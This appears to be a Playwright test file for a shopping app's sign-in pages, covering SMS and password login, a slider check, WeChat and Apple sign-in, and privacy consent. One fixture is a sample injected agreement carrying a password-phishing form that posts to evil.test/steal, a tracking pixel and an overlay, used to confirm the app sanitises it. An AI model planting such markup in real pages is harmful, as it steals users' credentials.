import type { Locator, Page } from '@playwright/test'
import { test, expect, signedInStorage, TEST_CUSTOMER, type GatewayControls } from './fixtures'
import { callPageBehaviour, recordConsole, sentCode } from './support/account'
import { shoot } from './support/screenshot'
import { settledLog } from './support/settle'
import { tapsAround } from './support/tap'

const ANDROID = { platform: 'android', system: 'Android 13' } as const
const top = (page: Page) => page.locator('[data-test="top-page"]')
const toast = (page: Page) => page.locator('[data-test="platform-toast"]')
const CREDENTIAL = { mobile: TEST_CUSTOMER.mobile, password: 'Hy123456', cipher: 'aexmmz0IorBDfvY1VG2hbA==' }

/** What a tap on an entry guarded by sign-in does: `$go` with `needLogin`. */
async function tapGuardedEntry(page: Page, route: string): Promise<void> {
  await callPageBehaviour(page, '$go', route, { needLogin: true })
}

async function ops(gateway: GatewayControls, name: string) {
  return (await gateway.log()).filter((e) => e.opeType === name)
}

async function openHome(app: { open(route?: string, opts?: object): Promise<void> }, page: Page, storage?: Record<string, unknown>) {
  await app.open('', { profile: ANDROID, storage })
  await expect(top(page)).toHaveAttribute('data-route', 'pages/home/index')
}

function noCredentialIn(lines: string[], values: string[]): void {
  for (const v of values.filter(Boolean)) expect(lines.filter((l) => l.includes(v)), `console carries ${v}`).toEqual([])
}

test.describe('SMS-code sign-in', () => {
  test('a guarded entry leads to sign-in, and a signed-in shopper comes back to the tab that asked', async ({ app, gateway, page }) => {
    const consoleLines = recordConsole(page)
    await openHome(app, page)
    await tapGuardedEntry(page, 'pages/mine/index')
    await expect(top(page)).toHaveAttribute('data-route', 'pages/login/loginByCode')
    await expect(top(page).locator('header h1')).toHaveText('手机验证码登录')

    const submit = top(page).locator('[data-test="login-submit"]')
    await expect(submit).toBeDisabled()
    await top(page).locator('[data-test="mobile"] input').fill('1380013800')
    await top(page).locator('[data-test="get-code"]').click()
    await expect(toast(page)).toHaveText('请输入正确的手机号码')
    expect(await ops(gateway, 'getCodeLogin')).toHaveLength(0)

    await top(page).locator('[data-test="mobile"] input').fill(TEST_CUSTOMER.mobile)
    const label = top(page).locator('[data-test="get-code"]')
    await expect(label).toHaveText('获取验证码')
    await label.click()
    await expect(toast(page)).toHaveText('验证码已发送')
    await expect(label).toHaveText(/^(60|59)s后重新获取$/)
    await label.click()
    await expect(toast(page)).toHaveText('倒计时结束后再发送')
    expect(await ops(gateway, 'getCodeLogin')).toHaveLength(1)
    await shoot(page, 'login-by-code')

    const sms = await sentCode(gateway, 'login')
    await top(page).locator('[data-test="captcha"] input').fill(sms.code)
    await expect(submit).toBeEnabled()
    await submit.click()
    await expect(toast(page)).toHaveText('请勾选我已阅读并同意《用户协议》《隐私协议》')
    expect(await ops(gateway, 'loginByCode')).toHaveLength(0)

    await top(page).locator('[data-test="agree"]').click()
    await submit.click()
    await expect(toast(page)).toHaveText('登录成功')
    await expect(top(page)).toHaveAttribute('data-route', 'pages/mine/index')
    await expect(page.locator('[data-route="pages/login/loginByCode"]')).toHaveCount(0)

    const [login] = await ops(gateway, 'loginByCode')
    expect(login.map).toMatchObject({ clientType: '7', mobile: TEST_CUSTOMER.mobile, captcha: sms.code, sessionId: sms.sessionId })
    const token = await app.storage<string>('TOKEN')
    const sessionId = await app.storage<string>('SESSIONID')
    expect(token).toMatch(/^T-/)
    expect(sessionId).toMatch(/^S-/)
    expect(await app.storage('CUSTOMER_UUID')).toBe(TEST_CUSTOMER.uuid)
    expect(await app.storage('MOBILE')).toBe(TEST_CUSTOMER.mobile)
    await expect.poll(async () => (await ops(gateway, 'getCartNum')).map((e) => e.map?.token)).toContain(token)
    noCredentialIn(consoleLines, [token!, sessionId!, sms.sessionId])
    // nor who the shopper is: the number, the name and the e-mail show masked, the code not at all
    noCredentialIn(consoleLines, [TEST_CUSTOMER.mobile, TEST_CUSTOMER.customerName, TEST_CUSTOMER.email, `"captcha":"${sms.code}"`])
    expect(consoleLines.some((l) => l.includes('138****8000'))).toBe(true)
  })

  test('a stored number refills the phone field each time a sign-in page shows', async ({ app, page }) => {
    await openHome(app, page, signedInStorage)
    await callPageBehaviour(page, '$goLoginPage')
    await expect(top(page)).toHaveAttribute('data-route', 'pages/login/loginByCode')
    const mobile = top(page).locator('[data-test="mobile"] input')
    await expect(mobile).toHaveValue(TEST_CUSTOMER.mobile)
    await mobile.fill('13900139000')
    await top(page).locator('[data-test="agree-user"]').click()
    await expect(top(page)).toHaveAttribute('data-route', 'pages/login/agree')
    await top(page).locator('[data-test="nav-back"]').click()
    await expect(top(page)).toHaveAttribute('data-route', 'pages/login/loginByCode')
    await expect(mobile).toHaveValue(TEST_CUSTOMER.mobile)
    await top(page).locator('[data-test="to-pwd-login"]').click()
    await expect(top(page)).toHaveAttribute('data-route', 'pages/login/index')
    await expect(top(page).locator('[data-test="mobile"] input')).toHaveValue(TEST_CUSTOMER.mobile)
  })

  test('the agreement pages show the operators\' text without anything that could run', async ({ app, page }) => {
    await openHome(app, page)
    await tapGuardedEntry(page, 'pages/mine/index')
    await top(page).locator('[data-test="mobile"] input').fill('13900139000')

    await top(page).locator('[data-test="agree-user"]').click()
    await expect(top(page)).toHaveAttribute('data-route', 'pages/login/agree')
    await expect(top(page).locator('header h1')).toHaveText('禾岳商城用户协议')
    const rich = top(page).locator('[data-test="agreement"]')
    await expect(rich).toContainText('账号注册与使用')
    await expect(rich.locator('script, [onerror], [onclick]')).toHaveCount(0)
    await expect(rich.locator('a')).toHaveCount(1)
    expect(await rich.locator('a').getAttribute('href')).toBeNull()
    expect(await page.evaluate(() => (window as { __agreementScriptRan?: boolean }).__agreementScriptRan)).toBeUndefined()
    await shoot(page, 'login-agreement')

    await top(page).locator('[data-test="nav-back"]').click()
    await expect(top(page)).toHaveAttribute('data-route', 'pages/login/loginByCode')
    await expect(top(page).locator('[data-test="mobile"] input')).toHaveValue('13900139000')

    await top(page).locator('[data-test="agree-privacy"]').click()
    await expect(top(page).locator('header h1')).toHaveText('禾岳商城隐私协议')
    await expect(top(page).locator('[data-test="agreement"]')).toContainText('我们收集的信息')
    await expect(top(page).locator('[data-test="agreement"] [onclick]')).toHaveCount(0)
  })
})

/** Drags the slider's piece into its hole (or `miss` px beside it). */
async function solveSlider(page: Page, miss = 0): Promise<void> {
  const slider = page.locator('[data-test="slider-verify"]')
  const hole = await box(slider.locator('[data-test="slider-hole"]'))
  const piece = await box(slider.locator('[data-test="slider-piece"] > path'))
  const knob = await box(slider.locator('[data-test="slider-knob"]'))
  const x = knob.x + knob.width / 2
  const y = knob.y + knob.height / 2
  await page.mouse.move(x, y)
  await page.mouse.down()
  await page.mouse.move(x + (hole.x - piece.x + miss) / 2, y, { steps: 4 })
  await page.mouse.move(x + hole.x - piece.x + miss, y, { steps: 4 })
  await page.mouse.up()
}

async function box(l: Locator) {
  const b = await l.boundingBox()
  if (!b) throw new Error('element has no box')
  return b
}

test.describe('password sign-in', () => {
  async function openPasswordPage(app: Parameters<typeof openHome>[0], page: Page) {
    await openHome(app, page)
    await tapGuardedEntry(page, 'pages/mine/pages/address/index?from=login')
    await top(page).locator('[data-test="to-pwd-login"]').click()
    await expect(top(page)).toHaveAttribute('data-route', 'pages/login/index')
    await expect(top(page).locator('header h1')).toHaveText('账号密码登录')
    await top(page).locator('[data-test="agree"]').click()
    await top(page).locator('[data-test="mobile"] input').fill(CREDENTIAL.mobile)
  }

  test('three wrong passwords demand the slider check before every further try', async ({ app, gateway, page }) => {
    const consoleLines = recordConsole(page)
    await openPasswordPage(app, page)
    const submit = top(page).locator('[data-test="login-submit"]')
    const slider = page.locator('[data-test="slider-verify"]')
    const password = top(page).locator('[data-test="password"] input')

    await password.fill('wrong-1')
    for (let i = 1; i <= 2; i++) {
      await submit.click()
      await expect.poll(async () => (await ops(gateway, 'customerToLogin')).length).toBe(i)
    }
    await expect(slider).toHaveCount(0)
    await submit.click()
    // the third wrong password shows the check at once
    await expect(slider).toBeVisible()
    await shoot(page, 'login-slider')
    expect(await ops(gateway, 'customerToLogin')).toHaveLength(3)

    // closing it fails the check; the next tap only shows it again
    await slider.locator('[data-test="slider-close"]').click()
    await expect(slider).toHaveCount(0)
    await submit.click()
    await expect(slider).toBeVisible()
    expect(await ops(gateway, 'customerToLogin')).toHaveLength(3)

    // a piece dropped beside the hole fails too
    await solveSlider(page, 30)
    await expect(slider).toHaveCount(0)
    await submit.click()
    await expect(slider).toBeVisible()

    await solveSlider(page)
    await expect(slider).toHaveCount(0)
    expect(await ops(gateway, 'customerToLogin')).toHaveLength(3)

    await password.fill(CREDENTIAL.password)
    await submit.click()
    await expect(toast(page)).toHaveText('登录成功')
    await expect(top(page)).toHaveAttribute('data-route', 'pages/mine/pages/address/index')
    expect(page.url()).toContain('from=login')

    const tries = await ops(gateway, 'customerToLogin')
    expect(tries).toHaveLength(4)
    expect(tries[3].map).toMatchObject({ mobile: CREDENTIAL.mobile, password: CREDENTIAL.cipher })
    expect(JSON.stringify(tries)).not.toContain('wrong-1')
    const token = (await app.storage<string>('TOKEN'))!
    noCredentialIn(consoleLines, [token, (await app.storage<string>('SESSIONID'))!, CREDENTIAL.password, CREDENTIAL.cipher, 'wrong-1'])
  })

  test('two wrong passwords and then the right one sign in without any check', async ({ app, gateway, page }) => {
    await openPasswordPage(app, page)
    const submit = top(page).locator('[data-test="login-submit"]')
    const password = top(page).locator('[data-test="password"] input')
    await password.fill('wrong-2')
    await submit.click()
    await expect.poll(async () => (await ops(gateway, 'customerToLogin')).length).toBe(1)
    // a refusal of another kind is no wrong password
    await gateway.fault({ opeType: 'customerToLogin', return_code: '1', message: '系统繁忙', times: 1 })
    await submit.click()
    await expect.poll(async () => (await ops(gateway, 'customerToLogin')).length).toBe(2)
    await submit.click()
    await expect.poll(async () => (await ops(gateway, 'customerToLogin')).length).toBe(3)
    await password.fill(CREDENTIAL.password)
    await shoot(page, 'login-password')
    await submit.click()
    await expect(top(page)).toHaveAttribute('data-route', 'pages/mine/pages/address/index')
    await expect(page.locator('[data-test="slider-verify"]')).toHaveCount(0)
  })
})

test.describe('provider row', () => {
  test('WeChat without the app: agreement first, then the market page', async ({ app, page }) => {
    await openHome(app, page)
    await tapGuardedEntry(page, 'pages/mine/index')
    const wechat = top(page).locator('[data-test="login-wechat"]')
    await expect(wechat).toBeVisible()
    await expect(top(page).locator('[data-test="login-apple"]')).toHaveCount(0)
    await wechat.click()
    await expect(toast(page)).toHaveText('请先阅读并同意协议')
    expect((await app.platformLog()).filter((r) => r.kind === 'open-url')).toHaveLength(0)
    await top(page).locator('[data-test="agree"]').click()
    await wechat.click()
    await expect(toast(page)).toHaveText('请先安装微信客户端')
    expect((await app.platformLog()).filter((r) => r.kind === 'open-url')).toEqual([{ kind: 'open-url', url: 'market://details?id=com.tencent.mm' }])
  })

  test('WeChat with an account without a phone goes on to the binding page', async ({ app, page }) => {
    await app.open('', { profile: { ...ANDROID, wechatInstalled: true, providers: { weixin: { code: 'WX-CODE-NEW' } } } })
    await tapGuardedEntry(page, 'pages/mine/index')
    await top(page).locator('[data-test="agree"]').click()
    await top(page).locator('[data-test="login-wechat"]').click()
    await expect(top(page)).toHaveAttribute('data-route', 'pages/login/bindPhone')
    expect(await app.storage('BIND_INFO')).toEqual({ openId: 'wx-open-new-1', terminalType: '1', thirdPlatType: '1' })
    await expect(page.locator('[data-route="pages/login/loginByCode"]')).toHaveCount(0)
  })
})

test.describe('WeChat taps', () => {
  test('a second tap while the first sign-in request is out sends nothing more and the first goes on', async ({ app, gateway, page }) => {
    await app.open('', { profile: { ...ANDROID, wechatInstalled: true, providers: { weixin: { code: 'WX-CODE-NEW' } } } })
    await tapGuardedEntry(page, 'pages/mine/index')
    await top(page).locator('[data-test="agree"]').click()
    await gateway.fault({ opeType: 'thirdPartyLoginForApp', delay: 1500, times: 1 })
    const wechat = top(page).locator('[data-test="login-wechat"]')
    await wechat.click()
    await expect.poll(async () => (await ops(gateway, 'thirdPartyLoginForApp')).length).toBe(1)
    await wechat.click()
    await expect(top(page)).toHaveAttribute('data-route', 'pages/login/bindPhone')
    expect((await settledLog(gateway)).filter((e) => e.opeType === 'thirdPartyLoginForApp')).toHaveLength(1)
  })
})

test.describe('Apple sign-in', () => {
  test('goes ahead without the agreement tick and comes back signed in', async ({ app, gateway, page }) => {
    await app.open('', { profile: { platform: 'ios', system: 'iOS 16.4', privacyAgreed: true, providers: { apple: { openid: 'apple-user-bound' } } } })
    await expect(top(page)).toHaveAttribute('data-route', 'pages/home/index')
    await tapGuardedEntry(page, 'pages/mine/index')
    await expect(top(page)).toHaveAttribute('data-route', 'pages/login/loginByCode')
    await expect(top(page).locator('[data-test="login-wechat"]')).toHaveCount(0)
    await top(page).locator('[data-test="login-apple"]').click()
    await expect(toast(page)).toHaveText('登录成功')
    await expect(top(page)).toHaveAttribute('data-route', 'pages/mine/index')
    const [auth] = await ops(gateway, 'thirdPartyLoginForApp')
    expect(auth.map).toMatchObject({ code: 'apple-user-bound', terminalType: '2', thirdPlatType: '3' })
    expect(await app.storage('CUSTOMER_UUID')).toBe('C0002')
    expect(await ops(gateway, 'getAppVersion')).toHaveLength(0)
  })
})

test.describe('privacy consent on an iOS first start', () => {
  const IOS = { platform: 'ios', system: 'iOS 16.4' } as const

  test('"同意" records the consent and relaunches at home alone', async ({ app, page }) => {
    await app.open('', { profile: IOS })
    await expect(top(page)).toHaveAttribute('data-route', 'pages/privacy/privacy')
    await expect(top(page)).toContainText('声明与政策')
    await shoot(page, 'privacy')
    await top(page).locator('[data-test="privacy-policy"]').click()
    await expect(top(page).locator('header h1')).toHaveText('禾岳商城隐私协议')
    await top(page).locator('[data-test="nav-back"]').click()
    await expect(top(page)).toHaveAttribute('data-route', 'pages/privacy/privacy')
    expect((await app.platformLog()).filter((r) => r.kind.startsWith('privacy-'))).toEqual([])

    await top(page).locator('[data-test="privacy-agree"]').click()
    await expect(top(page)).toHaveAttribute('data-route', 'pages/home/index')
    await expect(page.locator('[data-route]')).toHaveCount(1)
    expect((await app.platformLog()).map((r) => r.kind)).toContain('privacy-agree')
  })

  test('"不同意并退出" records the refusal and closes the app; the next start asks again', async ({ app, page }) => {
    await app.open('', { profile: IOS })
    await top(page).locator('[data-test="privacy-quit"]').click()
    await expect(page.locator('[data-test="app-closed"]')).toBeVisible()
    const kinds = (await app.platformLog()).map((r) => r.kind)
    expect(kinds.indexOf('privacy-disagree')).toBeGreaterThanOrEqual(0)
    expect(kinds.indexOf('quit')).toBeGreaterThan(kinds.indexOf('privacy-disagree'))
    await app.open('', { profile: IOS })
    await expect(top(page)).toHaveAttribute('data-route', 'pages/privacy/privacy')
  })
})

test.describe('an agreement carrying forms, styles and off-site links', () => {
  const INJECTED = `<h3>禾岳商城用户协议</h3><p>欢迎使用。</p>
<form action="https://evil.test/steal" method="post"><p>请重新输入密码：<input type="password" name="pwd"></p><button>确认</button></form>
<style>body, .page-host { background: #ff00ff !important } header { display: none !important }</style>
<p style="position:fixed;inset:0;z-index:9999;color:#e84928">全屏覆盖</p>
<p><a href="https://evil.test/app">下载新版</a> <img src="https://evil.test/pixel.gif" alt=""></p>`

  test('keep none of it: no field to type into, the app keeps its look, and a link opens outside the app', async ({ app, page, gateway }) => {
    const res = await fetch(`${gateway.url}/__gw/data`, {
      method: 'POST',
      headers: { 'content-type': 'application/json' },
      body: JSON.stringify({ agreements: { customerRegApp: INJECTED, privacyAgreementApp: '<p>隐私</p>' } }),
    })
    expect(res.ok).toBe(true)
    const offSite: string[] = []
    page.on('request', (r) => {
      if (r.url().includes('evil.test')) offSite.push(r.url())
    })
    await app.open('pages/login/agree?type=1')
    const rich = top(page).locator('[data-test="agreement"]')
    await expect(rich).toContainText('请重新输入密码')
    await expect(rich.locator('form, input, button, style, img')).toHaveCount(0)
    await expect(page.locator('input[type="password"]')).toHaveCount(0)
    // the style sheet restyled nothing: the bar is there and the page keeps its colour
    await expect(top(page).locator('header h1')).toBeVisible()
    expect(await top(page).evaluate((el) => getComputedStyle(el).backgroundColor)).not.toBe('rgb(255, 0, 255)')
    const cover = rich.getByText('全屏覆盖')
    expect(await cover.evaluate((el) => getComputedStyle(el).position)).toBe('static')
    await expect(cover).toHaveCSS('color', 'rgb(232, 73, 40)')
    const link = rich.getByRole('link', { name: '下载新版' })
    await expect(link).toHaveAttribute('rel', 'noopener noreferrer')
    await shoot(page, 'login-agreement-injected')
    await link.click()
    expect((await app.platformLog()).filter((r) => r.kind === 'open-url')).toEqual([{ kind: 'open-url', url: 'https://evil.test/app' }])
    await expect(top(page)).toHaveAttribute('data-route', 'pages/login/agree')
    expect(offSite).toEqual([])
  })
})

test.describe('a sign-in page as the first page', () => {
  test('the button waits for the reply, takes no second tap, and "登录成功" leads home', async ({ app, gateway, page }) => {
    await app.open('pages/login/loginByCode')
    await top(page).locator('[data-test="mobile"] input').fill(TEST_CUSTOMER.mobile)
    await top(page).locator('[data-test="get-code"]').click()
    await expect(toast(page)).toHaveText('验证码已发送')
    const sms = await sentCode(gateway, 'login')
    await top(page).locator('[data-test="captcha"] input').fill(sms.code)
    await top(page).locator('[data-test="agree"]').click()
    await gateway.fault({ opeType: 'loginByCode', delay: 2000, times: 1 })
    const submit = top(page).locator('[data-test="login-submit"]')
    await submit.click()
    await expect(submit).toHaveAttribute('aria-busy', 'true')
    await expect(page.locator('[data-test="loading-indicator"]')).toBeVisible()
    await submit.dispatchEvent('click')
    await expect(toast(page)).toHaveText('登录成功')
    await expect(top(page)).toHaveAttribute('data-route', 'pages/home/index')
    expect(await ops(gateway, 'loginByCode')).toHaveLength(1)
    expect(await app.storage('TOKEN')).toMatch(/^T-/)
  })
})

test('the small targets of the sign-in pages take taps within 32 px', async ({ app, page }) => {
  for (const [route, targets] of [
    ['pages/login/loginByCode', ['agree', 'agree-user', 'agree-privacy', 'get-code', 'to-register', 'to-pwd-login']],
    ['pages/login/index', ['agree', 'agree-user', 'agree-privacy', 'to-code-login', 'to-forget']],
  ] as const) {
    await app.open(route)
    for (const t of targets) expect(await tapsAround(top(page).locator(`[data-test="${t}"]`)), `${route} ${t}`).toEqual([true, true, true, true])
  }
  // the tick still works from the edge of its area
  await app.open('pages/login/loginByCode')
  const agree = top(page).locator('[data-test="agree"]')
  const box = (await agree.boundingBox())!
  await page.mouse.click(box.x + 6, box.y + box.height / 2 - 14)
  await expect(agree.locator('.van-checkbox__icon--checked')).toHaveCount(1)
})
